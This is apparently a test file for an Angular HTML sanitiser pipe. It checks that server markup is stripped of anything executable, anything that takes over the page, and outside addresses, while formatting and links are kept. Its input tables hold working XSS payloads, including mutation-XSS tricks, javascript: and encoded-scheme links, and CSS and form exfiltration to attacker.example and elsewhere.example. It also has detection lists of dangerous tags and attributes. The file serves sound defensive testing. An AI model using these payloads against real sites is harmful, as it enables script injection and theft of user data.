import { provideZonelessChangeDetection } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { SecurityContext } from '@angular/core';
import corpus from './xss-corpus/domp-expect.mjs';
import { isFollowable } from './markup-links';
import { TrustedMarkup, purifyMarkup } from './trusted-markup.pipe';

/** The origin of the catalogue server's pictures, the only one styles of server markup load from. */
const PICTURES = 'https://cdn.orvane.example';
/**
 * `purifyMarkup` keeps one purifier per picture origin, so the cases that go through this helper
 * share a single instance and its hooks. State left behind by one case would therefore show up in
 * the next.
 */
const purify = (markup: string) => purifyMarkup(markup, PICTURES);

/**
 * Names are in lower case because the detector lower-cases an attribute's name before looking it
 * up here. `xlink:href` is listed beside `href` because svg links may use either.
 */
const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'background', 'poster', 'srcset'];

/** Every element of a markup text, parsed inertly, those inside template contents included. */
function everyElement(markup: string): Element[] {
  const template = document.createElement('template');
  template.innerHTML = markup;
  const within = (root: ParentNode): Element[] =>
    [...root.querySelectorAll('*')].flatMap((element) => [
      element,
      ...(element instanceof HTMLTemplateElement ? within(element.content) : []),
    ]);
  return within(template.content);
}

/** Everything in a sanitised markup text that could run. */
function executableParts(markup: string): string[] {
  const found: string[] = [];
  for (const element of everyElement(markup)) {
    const tag = element.localName.toLowerCase();
    if (['script', 'iframe', 'object', 'embed', 'frame', 'frameset', 'base', 'meta'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attribute of element.attributes) {
      const name = attribute.name.toLowerCase();
      // Browsers drop control characters and white space inside a scheme.
      // eslint-disable-next-line no-control-regex -- control characters are what is dropped
      const value = attribute.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (name.startsWith('on') || name === 'srcdoc') {
        found.push(`${tag}[${name}]`);
      }
      if (URL_ATTRIBUTES.includes(name) && /^(javascript|vbscript|livescript):/.test(value)) {
        found.push(`${tag}[${name}=${value}]`);
      }
      // A document of its own behind a link (pictures may carry data: addresses, they run nothing).
      if (['a', 'area'].includes(tag) && ['href', 'xlink:href'].includes(name) && value.startsWith('data:')) {
        found.push(`${tag}[${name}=data:]`);
      }
    }
  }
  return found;
}

/**
 * Shorter than the list of attributes the purifier forbids: `method`, `enctype`, `formtarget`,
 * `popovertargetaction` and the like are missing here. Their removal is checked by the exact
 * expected texts of the `takeOvers` table instead.
 */
const TAKE_OVER_ATTRIBUTES = ['popover', 'popovertarget', 'command', 'commandfor', 'interestfor', 'action', 'formaction', 'form'];

/** Everything in a sanitised markup text that could lay a layer over the app or navigate its window. */
function takeOverParts(markup: string): string[] {
  const found: string[] = [];
  for (const element of everyElement(markup)) {
    const tag = element.localName.toLowerCase();
    if (tag === 'dialog' || tag === 'form') {
      found.push(`<${tag}>`);
    }
    for (const { name, value } of element.attributes) {
      if (TAKE_OVER_ATTRIBUTES.includes(name.toLowerCase())) {
        found.push(`${tag}[${name}]`);
      }
      if ((name === 'href' || name === 'xlink:href') && !isFollowable(value, document.baseURI)) {
        found.push(`${tag}[${name}=${value}]`);
      }
    }
  }
  return found;
}

/** As `executableParts`, also after a serialise-and-parse round trip, where mutated markup shows its payload. */
function executableOnReparse(markup: string): string[] {
  const template = document.createElement('template');
  template.innerHTML = markup;
  // The second call parses what the first parse would serialise to. Something found in both passes
  // is listed twice, which does no harm because callers only ask whether the list is empty.
  return [...executableParts(markup), ...executableParts(template.innerHTML)];
}

/**
 * Every text here must be one that `executableOnReparse` reports before purifying; a new row the
 * detector cannot see fails at the first assertion. The `\t` and `\n` in the split link are real
 * characters in the attribute, and the parser decodes the entities of the encoded link before the
 * attribute is read.
 */
const hostile: [string, string][] = [
  ['a script element', '<p>Текст</p><script>window.pwned()</script>'],
  ['a script element in capitals', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
  ['an onerror handler', '<img src="x" onerror="window.pwned()">'],
  ['an onload handler on svg', '<svg onload="window.pwned()"><circle r="4"/></svg>'],
  ['an onclick handler', '<b onclick="window.pwned()">жми</b>'],
  ['a javascript: link', '<a href="javascript:window.pwned()">ссылка</a>'],
  ['a mixed-case javascript: link', '<a href="JaVaScRiPt:window.pwned()">ссылка</a>'],
  [
    'an entity-encoded javascript: link',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.pwned()">x</a>',
  ],
  ['a javascript: link split by a tab and a newline', '<a href="java\tscr\nipt:window.pwned()">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a javascript: address in svg xlink:href', '<svg><a xlink:href="javascript:window.pwned()"><text>x</text></a></svg>'],
  ['an iframe srcdoc', '<iframe srcdoc="<script>window.pwned()</script>"></iframe>'],
  ['a template holding a handler', '<template><img src="x" onerror="window.pwned()"></template>'],
  [
    'math namespace confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned()></style></mglyph></table></mtext></math>',
  ],
  ['svg style breaking out', '<svg></p><style><a id="</style><img src=1 onerror=window.pwned()>">'],
  ['noscript re-parse trick', '<noscript><p title="</noscript><img src=x onerror=window.pwned()>"></noscript>'],
  [
    'a form with a script action',
    '<form action="javascript:window.pwned()"><button formaction="javascript:window.pwned()">x</button></form>',
  ],
  ['broken nesting with a handler', '<div><b><i onmouseover="window.pwned()">x</div></b>'],
  ['an object element', '<object data="javascript:window.pwned()"></object>'],
  ['a base element', '<base href="javascript:/a/"><a href="b">x</a>'],
  ['a data: link', '<a href="data:text/html,<script>window.pwned()</script>">x</a>'],
  [
    'a data: link in capitals behind white space',
    '<a href=" DATA:text/html;base64,PHNjcmlwdD53aW5kb3cucHduZWQoKTwvc2NyaXB0Pg==">x</a>',
  ],
  ['a livescript: link', '<a href="livescript:window.pwned()">x</a>'],
];

/**
 * Compared character for character, so each text is written just as the browser serialises it:
 * double quotes, an explicit `tbody`, closed paragraphs, `&nbsp;` as an entity. Web links are left
 * out because they would gain a `target` and a `rel`, and so are words with hyphens, which would
 * be wrapped in an element.
 */
const legitimate: [string, string][] = [
  ['inline styles', '<p style="color: rgb(57, 152, 110); font-weight: 700;">Зелёный текст</p>'],
  [
    'a table with spans',
    '<table style="width: 100%;"><tbody><tr><th colspan="2">Размер</th></tr><tr><td>Fr 16</td><td>150 мм</td></tr></tbody></table>',
  ],
  ['lists', '<ul><li>Материал: <b>латекс</b></li><li>Срок: 5&nbsp;лет</li></ul><ol start="3"><li>Три</li></ol>'],
  ['a picture', '<img src="https://orvane.example/uploads/a.png" alt="Схема" width="200">'],
  ['a mail link and a heading with a class', '<h3 class="title">Контакты</h3><a href="mailto:sales@orvane.example">Почта</a>'],
  ['emphasis and breaks', '<p><i>Курсив</i><br><u>подчёркнутый</u> <sup>2</sup> <sub>x</sub></p>'],
  [
    'contact links of app schemes',
    '<a href="tel:+78000000001">Звонок</a> <a href="sms:+78000000001">СМС</a> <a href="tg://resolve?domain=orvane">Telegram</a> ' +
      '<a href="viber://chat?number=%2B78000000001">Viber</a> <a href="whatsapp://send?phone=78000000001">WhatsApp</a> ' +
      '<a href="skype:orvane.sales?call">Skype</a> <a href="geo:55.7558,37.6173?q=ORVANE">Карта</a> <a href="mailto:sales@orvane.example">Почта</a>',
  ],
  ['an address link of a scheme no one has heard of', '<a href="orvane-app:product/12">Открыть в приложении</a>'],
  ['a link to a place in the text', '<a href="#sizes">Размеры</a><h3 id="sizes">Размеры</h3>'],
];

/**
 * Rows are name, input, expected output. The order of attributes matters: one that is already
 * there changes in place, a missing one is added at the end. So `rel="nofollow opener"
 * target="_blank"` keeps its order and becomes `nofollow noopener noreferrer`, while an `area`
 * without either gets `target` first and then `rel`. Links of other schemes lose their `target`; a
 * link within the text keeps it.
 */
const links: [string, string, string][] = [
  [
    'a web link, whatever window the server named',
    '<a href="https://orvane.example/about" target="_top">Сайт</a>',
    '<a href="https://orvane.example/about" target="_blank" rel="noopener noreferrer">Сайт</a>',
  ],
  [
    'a plain http link',
    '<a href="http://orvane.example/">Сайт</a>',
    '<a href="http://orvane.example/" target="_blank" rel="noopener noreferrer">Сайт</a>',
  ],
  [
    'a relative address',
    '<a href="/uploads/manual.pdf">Инструкция</a>',
    '<a href="/uploads/manual.pdf" target="_blank" rel="noopener noreferrer">Инструкция</a>',
  ],
  [
    "the server's own link words, without the opener",
    '<a href="https://orvane.example/" rel="nofollow opener" target="_blank">Сайт</a>',
    '<a href="https://orvane.example/" rel="nofollow noopener noreferrer" target="_blank">Сайт</a>',
  ],
  [
    'an area of a picture map',
    '<map name="m"><area href="https://orvane.example/" alt="Сайт" shape="rect" coords="0,0,9,9"></map>',
    '<map name="m"><area href="https://orvane.example/" alt="Сайт" shape="rect" coords="0,0,9,9" target="_blank" rel="noopener noreferrer"></map>',
  ],
  [
    'a link in a drawing',
    '<svg><a href="https://orvane.example/"><text>Сайт</text></a></svg>',
    '<svg><a href="https://orvane.example/" target="_blank" rel="noopener noreferrer"><text>Сайт</text></a></svg>',
  ],
  [
    'a phone link asked to open a window',
    '<a href="tel:+78000000001" target="_blank">Звонок</a>',
    '<a href="tel:+78000000001">Звонок</a>',
  ],
  [
    'a Telegram link asked for the top window',
    '<a href="tg://resolve?domain=orvane" target="_top">Telegram</a>',
    '<a href="tg://resolve?domain=orvane">Telegram</a>',
  ],
  [
    'a link to a place in the text keeps its window',
    '<a href="#sizes" target="_self">Размеры</a>',
    '<a href="#sizes" target="_self">Размеры</a>',
  ],
];

/**
 * Only the dangerous part goes, the content stays. A dialog or form becomes a `div` that keeps its
 * other attributes, such as `id`, `class` or a now meaningless `open`. A link that may not be
 * followed loses its address but keeps its element and text. The form nested in a dialog gives two
 * nested `div`s, which proves that the walk also visits the replacement it has just inserted.
 */
const takeOvers: [string, string, string][] = [
  [
    'a button that opens a dialog over the whole app',
    '<button commandfor="d" command="show-modal">Открыть</button><dialog id="d" style="position: fixed; inset: 0;"><p>Слой</p></dialog>',
    '<button>Открыть</button><div id="d" style="position: fixed; inset: 0;"><p>Слой</p></div>',
  ],
  [
    'a popover and the buttons that show it',
    '<button popovertarget="p" popovertargetaction="show">Открыть</button><a href="#p" interestfor="p">Наведи</a><div popover="manual" id="p">Слой</div>',
    '<button>Открыть</button><a href="#p">Наведи</a><div id="p">Слой</div>',
  ],
  [
    'a dialog inside a table cell',
    '<table><tbody><tr><td><dialog open="">Текст</dialog></td></tr></tbody></table>',
    '<table><tbody><tr><td><div open="">Текст</div></td></tr></tbody></table>',
  ],
  [
    'a form that posts its fields elsewhere',
    '<form action="https://elsewhere.example/leak" method="post" enctype="multipart/form-data" target="_top" class="order"><input name="phone" value="1"><button>Отправить</button></form>',
    '<div class="order"><input name="phone" value="1"><button>Отправить</button></div>',
  ],
  [
    'a button naming an address, a method and a window of its own',
    '<form><button formaction="https://elsewhere.example/" formmethod="post" formtarget="_blank" formenctype="text/plain" formnovalidate="">Отправить</button></form>',
    '<div><button>Отправить</button></div>',
  ],
  [
    'a field that joins a form elsewhere in the app',
    '<input form="search" type="submit" value="Искать">',
    '<input type="submit" value="Искать">',
  ],
  [
    'a form nested in a dialog',
    '<dialog><form method="dialog"><button>Закрыть</button></form></dialog>',
    '<div><div><button>Закрыть</button></div></div>',
  ],
  [
    'links of schemes only a browser knows',
    '<a href="about:blank">a</a><a href=" BLOB:https://orvane.example/1">b</a><a href="file:///etc/passwd">c</a>' +
      '<a href="filesystem:https://orvane.example/temporary/x">d</a><a href="content://media/1">e</a>' +
      '<a href="intent://scan/#Intent;scheme=zxing;end">f</a><a href="chrome://settings">g</a><svg><a xlink:href="about:blank"><text>h</text></a></svg>',
    '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a><a>f</a><a>g</a><svg><a><text>h</text></a></svg>',
  ],
  ["a link of the app's own scheme", '<a href="capacitor://localhost/tabs/cart">Корзина</a>', '<a>Корзина</a>'],
];

/**
 * Each style block of sanitised markup: whether it is one scope rooted where it stands, and its rules
 * with white space collapsed. A parser may write the nesting selector before a nested rule's
 * selector ("& p"), which means the same inside a scope; it is left out.
 */
function styleBlocks(markup: string): { confined: boolean; rules: string[] }[] {
  const template = document.createElement('template');
  template.innerHTML = markup;
  // Engines differ in line breaks and in how they write nested rules; after this, a rule written
  // `& p { color: red; }` over several lines compares equal to `p { color: red; }`.
  const texts = (rules: CSSRuleList) => [...rules].map((rule) => rule.cssText.replace(/\s+/g, ' ').replace(/& /g, ''));
  return [...template.content.querySelectorAll('style')].map((style) => {
    const sheet = new CSSStyleSheet();
    // Parsing into a sheet that is never adopted reads the rules as the browser understands them
    // without applying them to the test page.
    sheet.replaceSync(style.textContent ?? '');
    // For an empty block `only` is undefined, so the block counts as not confined and has no
    // rules. The cases that expect nothing to be left rely on exactly that.
    const [only, ...others] = sheet.cssRules;
    const confined = only instanceof CSSScopeRule && only.start === null && only.end === null && others.length === 0;
    // A block that is not confined returns its top-level rules instead, so a failed comparison
    // shows what stood outside the scope.
    return { confined, rules: confined ? texts((only as CSSScopeRule).cssRules) : texts(sheet.cssRules) };
  });
}

/**
 * The rule aims at an element outside the markup. It is spelled the way `cssText` writes it, so
 * the same string serves as input and as expected rule.
 */
const TAB_BAR_HIDDEN = 'ion-tab-bar { display: none !important; }';

const styles: [string, string, string[]][] = [
  ['a block that opens the markup', `<style>${TAB_BAR_HIDDEN}</style><p>Текст</p>`, [TAB_BAR_HIDDEN]],
  ['the same block further on', `<p>Текст</p><style>${TAB_BAR_HIDDEN}</style>`, [TAB_BAR_HIDDEN]],
  [
    'a stray brace that would close a scope written around the text',
    '<style>p { color: red; } } ion-tab-bar { display: none; } b { color: blue; }</style>',
    ['p { color: red; }', 'b { color: blue; }'],
  ],
  [
    'an import of a sheet from anywhere',
    '<style>@import url("https://evil.example/a.css"); p { color: red; }</style>',
    ['p { color: red; }'],
  ],
  [
    'rules that name things for the whole app, also inside a group',
    '<style>@font-face { font-family: Ubuntu; } @keyframes spin { from { color: red; } } @layer base { p { color: red; } } ' +
      '@media print { p { color: red; } @font-face { font-family: Ubuntu; } } @media screen { p { color: green; } }</style>',
    ['@media screen { p { color: green; } }'],
  ],
  [
    "a scope of the server's own, which stays inside ours",
    '<style>@scope (table) { td { color: red; } }</style>',
    ['@scope (table) { td { color: red; } }'],
  ],
  ['a block with nothing left', '<style>@import url("a.css");</style><p>Текст</p>', []],
  [
    'rules that look at the app around the block, in a group, nested or as the bounds of a scope',
    '<style>:root:has(app-cart a[href$="/product/1009"]) :scope .x { background: url("https://cdn.orvane.example/a.png"); } ' +
      '.x { color: red; } @media screen { .y:is(app-cart *) { color: blue; } b { color: blue; } } ' +
      '.z { html:has(app-cart) & { color: green; } } @scope (:is(html:has(app-cart) *)) { p { color: red; } }</style>',
    ['.x { color: red; }', '@media screen { b { color: blue; } }', '.z { }'],
  ],
];

describe('trusted markup', () => {
  it.each(hostile)('removes everything executable: %s', (_, markup) => {
    // Proves that the detector recognises this text; without it, a blind detector would let the
    // next check pass.
    expect(executableOnReparse(markup)).not.toEqual([]);
    const once = purify(markup);
    expect(executableOnReparse(once)).toEqual([]);
    // A second pass that changes nothing shows that the output parses back to the same tree, so
    // markup stored or shown again does not drift.
    expect(purify(once)).toBe(once);
  });

  it.each(legitimate)('keeps formatting unchanged: %s', (_, markup) => {
    expect(purify(markup)).toBe(markup);
  });

  it.each(links)('points links where they lead: %s', (_, markup, expected) => {
    expect(purify(markup)).toBe(expected);
    // Here the second pass also shows that link words are not added twice: `noopener noreferrer`
    // stays as it is.
    expect(purify(expected)).toBe(expected);
  });

  it.each(takeOvers)('leaves nothing that covers the app or takes its window: %s', (_, markup, expected) => {
    // As with the executable texts, the input has to be reported first, or the empty list asked
    // for below would prove nothing.
    expect(takeOverParts(markup)).not.toEqual([]);
    expect(purify(markup)).toBe(expected);
    expect(takeOverParts(expected)).toEqual([]);
    expect(purify(expected)).toBe(expected);
  });

  // The base address is passed in, so one test page can stand for the web build and the apps.
  // `/uploads/a.pdf` resolves to `http:` in the first and is kept, but to `capacitor:` in the
  // iPhone app, where it would lead back into the app. A `#` link is kept even there. A tab inside
  // a scheme is dropped by URL parsing, so the split address is still `about:blank`; one that does
  // not parse at all is kept.
  it.each([
    ['a web address', 'https://orvane.example/', 'http://127.0.0.1:4200/', true],
    ['a relative address in the web build', '/uploads/a.pdf', 'http://127.0.0.1:4200/', true],
    ['a relative address in the iPhone app', '/uploads/a.pdf', 'capacitor://localhost/', false],
    ['an address of the scheme the iPhone app is served from', 'capacitor://localhost/tabs', 'capacitor://localhost/', false],
    ['a phone link in the iPhone app', 'tel:+78000000001', 'capacitor://localhost/', true],
    ['a place in the text in the iPhone app', '#sizes', 'capacitor://localhost/', true],
    ['a Telegram link', 'tg://resolve?domain=orvane', 'https://localhost/', true],
    ['a blank page split by a tab', 'ab\tout:blank', 'https://localhost/', false],
    ['an address that does not parse', 'http://[', 'https://localhost/', true],
  ])('keeps a link address only where it leads out of the app: %s', (_, href, base, followable) => {
    expect(isFollowable(href, base)).toBe(followable);
  });

  it.each(styles)('confines a style block to the element it stands in: %s', (_, markup, rules) => {
    const once = purify(markup);
    // A row that expects no rules expects no scope either, hence the flag derived from the length.
    // The one-element array also proves that the style element itself is still there, even when
    // emptied.
    expect(styleBlocks(once)).toEqual([{ confined: rules.length > 0, rules }]);
    expect(purify(once)).toBe(once);
  });

  it('keeps the inline styles and the pictures a style block refers to', () => {
    const once = purify(
      '<style>p { background: url("https://cdn.orvane.example/a.png"); }</style><p style="color: red;">Текст</p>',
    );
    expect(styleBlocks(once)).toEqual([
      { confined: true, rules: ['p { background: url("https://cdn.orvane.example/a.png"); }'] },
    ]);
    // The inline style names no address, so it must come back exactly as written and not as the
    // browser would rewrite it.
    expect(once).toContain('<p style="color: red;">Текст</p>');
  });

  // How a removed longhand leaves its shorthand written differs between engines: only what is kept is compared.
  it.each([
    [
      'a picture from elsewhere beside other declarations',
      '<style>:scope .c1 { background-image: url(https://attacker.example/leak?cart=1); color: red; }</style>',
      ['color: red;'],
    ],
    [
      'addresses of every road: shorthand, image set, filter, a root-relative one',
      '<style>p { background: url("//attacker.example/a") red; } ' +
        'b { background-image: image-set("https://attacker.example/i" 1x); filter: url(https://attacker.example/f.svg#x); color: red; } ' +
        'i { background-image: url(/leak); }</style>',
      ['background-color: red;', 'color: red;'],
    ],
    [
      'an address behind an escape or a substitution',
      '<style>p { --a: \\75rl(https://attacker.example/e); --b: "https://attacker.example/s"; background-image: image-set(var(--b) 1x); } ' +
        'b { color: red; }</style>',
      ['color: red;'],
    ],
    [
      "the catalogue server's pictures and pictures held in the address",
      '<style>p { background-image: url("https://cdn.orvane.example/a.png"); } b { background-image: url("data:image/png;base64,AAAA"); }</style>',
      ['background-image: url("https://cdn.orvane.example/a.png");', 'background-image: url("data:image/png;base64,AAAA");'],
    ],
  ])('keeps no style block address that points elsewhere than the pictures: %s', (_, markup, kept) => {
    const once = purify(markup);
    const [block] = styleBlocks(once);
    expect(block.confined).toBe(true);
    expect(block.rules.join(' ')).not.toMatch(/url\((?!"https:\/\/cdn|"data:)|image-set|\\75/);
    for (const declaration of kept) {
      expect(block.rules.join(' ')).toContain(declaration);
    }
    expect(purify(once)).toBe(once);
  });

  it.each([
    [
      'an outside picture among other properties',
      '<p style="color: red; background: url(https://attacker.example/x)">Т</p>',
      'color: red;',
    ],
    ['only an outside picture', '<p style="background-image:url(\'https://attacker.example/x\')">Т</p>', ''],
    [
      'a picture of the catalogue server, as the server wrote it',
      '<p style="background-image:url(https://cdn.orvane.example/a.png)">Т</p>',
      'background-image:url(https://cdn.orvane.example/a.png)',
    ],
  ])('keeps no style attribute address that points elsewhere than the pictures: %s', (_, markup, kept) => {
    const once = purify(markup);
    // Reads the attribute through the parser, so quotes written as entities in the markup are
    // decoded before the comparison.
    const style = new DOMParser().parseFromString(once, 'text/html').querySelector('p')!.getAttribute('style')!;
    expect(style).not.toContain('attacker');
    // The row with the catalogue server's picture has no space after its colon. Finding it
    // unchanged shows that the style was left alone, since a rewritten one would have been spaced
    // by the browser.
    expect(style).toContain(kept);
    expect(purify(once)).toBe(once);
  });

  it('never writes out a text value of a block that would end the block on the next parse', () => {
    // In the sheet the text value begins with `\3c`, the CSS escape of `<`. If it were written out
    // as a plain `<`, the next HTML parse would see `</style>`, end the block there and turn the
    // rest into a picture with a handler.
    const once = purify('<style>p::after { content: "\\3c /style><img src=x onerror=window.pwned()>"; }</style><p>Текст</p>');
    expect(executableOnReparse(once)).toEqual([]);
    const template = document.createElement('template');
    template.innerHTML = once;
    // A block that ended early would leave an `img` between or after these two elements.
    expect([...template.content.children].map((element) => element.localName)).toEqual(['style', 'p']);
    // No `<` may stand anywhere in the block, and the escape must still be in its place inside the
    // scope.
    expect(template.content.querySelector('style')!.textContent).toMatch(/^@scope \{[^<]*\\3c \/style>[^<]*\}$/);
  });

  it.each([
    ['has no scopes', 'CSSScopeRule'],
    ['cannot parse a style sheet on its own', 'CSSStyleSheet'],
  ])('empties a style block where the web view %s, and keeps the rest', (_, missing) => {
    // Takes the constructor away to play an older web view. The expected text is compared as a
    // plain string, because `styleBlocks` itself needs both constructors.
    vi.stubGlobal(missing, undefined);
    try {
      expect(purify(`<style>${TAB_BAR_HIDDEN}</style><p>Текст</p>`)).toBe('<style></style><p>Текст</p>');
    } finally {
      // Runs even when the assertion fails; otherwise the missing constructor would break the
      // cases that come after.
      vi.unstubAllGlobals();
    }
  });

  it('leaves nothing executable in any payload of the published sanitiser corpus, before and after a re-parse', () => {
    // Collects the title and findings of every payload that fails, so one run names them all
    // instead of stopping at the first.
    const failures = corpus.flatMap(({ title, payload }) => {
      const once = purify(payload);
      const found = [...executableOnReparse(once), ...takeOverParts(once)];
      return found.length > 0 ? [`${title}: ${found.join(', ')}`] : [];
    });
    // An import that came back empty or cut short would otherwise pass without testing anything.
    expect(corpus.length).toBeGreaterThan(200);
    expect(failures).toEqual([]);
  });

  it('gives the same trusted value for the same text, and the empty text for none', () => {
    TestBed.configureTestingModule({ providers: [provideZonelessChangeDetection()] });
    const sanitizer = TestBed.inject(DomSanitizer);
    // The pipe's fields call `inject` while it is being constructed, which works only inside an
    // injection context.
    const pipe = TestBed.runInInjectionContext(() => new TrustedMarkup());
    // For a value marked by the pipe, Angular returns the inner text as it is; a plain string
    // would go through Angular's own sanitiser and lose its `style`. The first assertion below
    // therefore tests the marking as well as the purifying.
    const shown = (value: string | undefined) => sanitizer.sanitize(SecurityContext.HTML, pipe.transform(value, 'html'));
    const markup = '<p style="color: red;" onclick="x()">Текст</p>';
    expect(shown(markup)).toBe('<p style="color: red;">Текст</p>');
    expect(shown(markup)).toBe(shown(markup));
    expect(shown(undefined)).toBe('');
  });
});
